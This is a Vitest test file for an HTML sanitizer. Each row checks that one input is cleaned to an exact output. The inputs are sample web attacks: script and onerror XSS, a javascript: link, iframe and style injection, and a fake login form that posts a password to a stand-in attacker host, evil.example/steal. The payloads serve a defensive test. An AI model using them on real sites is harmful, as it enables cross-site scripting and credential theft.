// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { sanitizeHtml } from '../../../app/platform/web/sanitize';

// Each row pins the exact text that is left. Removing a tag does not always remove what it holds:
// the button goes but its "Entrar" stays in front of "ok", while script and style lose their
// contents too.
describe('sanitizeHtml', () => {
  it.each([
    { input: '<b>Gift</b> claimed', output: '<b>Gift</b> claimed' },
    { input: 'a<script>alert(1)</script>b', output: 'ab' },
    { input: '<img src="x" onerror="alert(1)">', output: '<img src="x">' },
    { input: '<a href="javascript:alert(1)">go</a>', output: '<a>go</a>' },
    { input: '<iframe src="https://example.org"></iframe>ok', output: 'ok' },
    { input: '<svg><circle r="1"/></svg>x', output: 'x' },
    { input: '<p style="color:red">red</p>', output: '<p>red</p>' },
    { input: '<style>body{display:none}</style>ok', output: 'ok' },
    { input: '<form action="https://evil.example/steal"><input type="password" name="p"><button>Entrar</button></form>ok', output: 'Entrarok' },
    { input: 'a<textarea>b</textarea><select><option>c</option></select>d', output: 'abcd' },
    { input: '<a href="/x" formaction="https://evil.example">x</a>', output: '<a href="/x">x</a>' },
  ])('turns $input into $output', ({ input, output }) => {
    // The whole string is compared, so a leftover attribute or an empty tag would fail the row.
    expect(sanitizeHtml(input)).toBe(output);
  });
});
